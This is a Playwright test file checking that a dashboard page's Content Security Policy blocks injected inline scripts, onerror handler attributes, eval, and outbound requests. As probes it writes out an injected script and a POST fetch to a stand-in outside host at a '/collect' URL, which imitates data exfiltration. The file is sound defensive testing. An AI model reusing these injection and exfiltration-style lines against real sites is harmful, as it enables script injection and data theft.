import { DASHBOARD_ROUTE, appBarTitle, expect, test } from './fixtures';

test('the page runs only its own scripts and reaches only its own services', async ({ page, world }) => {
  await page.goto(DASHBOARD_ROUTE);
  await expect(appBarTitle(page, DASHBOARD_ROUTE)).toBeVisible();
  // The policy's own services are reached under it.
  await expect.poll(() => world.statsRequests.length).toBeGreaterThan(0);

  const outcome = await page.evaluate(async () => {
    const violations: string[] = [];
    document.addEventListener('securitypolicyviolation', (e) => violations.push(`${e.effectiveDirective} ${e.blockedURI}`));
    const w = window as unknown as Record<string, unknown>;

    const inline = document.createElement('script');
    inline.textContent = 'window.__inlineRan = true;';
    document.body.append(inline);
    const handler = document.createElement('img');
    handler.setAttribute('onerror', 'window.__handlerRan = true');
    handler.src = 'data:,not-a-picture';
    document.body.append(handler);

    // Later, outside the test's own evaluation (which the browser always allows to evaluate).
    const evaluated = await new Promise<string>((done) =>
      setTimeout(() => {
        try {
          eval('1 + 1');
          done('ran');
        } catch (error) {
          done((error as Error).name);
        }
      }, 0),
    );
    let fetched = 'answered';
    try {
      await fetch('https://elsewhere.example.org/collect', { method: 'POST', body: 'x' });
    } catch (error) {
      fetched = (error as Error).name;
    }
    await new Promise((r) => setTimeout(r, 200));
    return { inlineRan: w.__inlineRan ?? false, handlerRan: w.__handlerRan ?? false, evaluated, fetched, violations };
  });

  expect(outcome).toMatchObject({ inlineRan: false, handlerRan: false, evaluated: 'EvalError', fetched: 'TypeError' });
  expect(outcome.violations).toEqual(
    expect.arrayContaining(['script-src-elem inline', 'script-src-attr inline', 'script-src eval', 'connect-src https://elsewhere.example.org/collect']),
  );
  // Refused by the page itself: the request never left for the other host.
  expect(world.unexpected).toEqual([]);
});
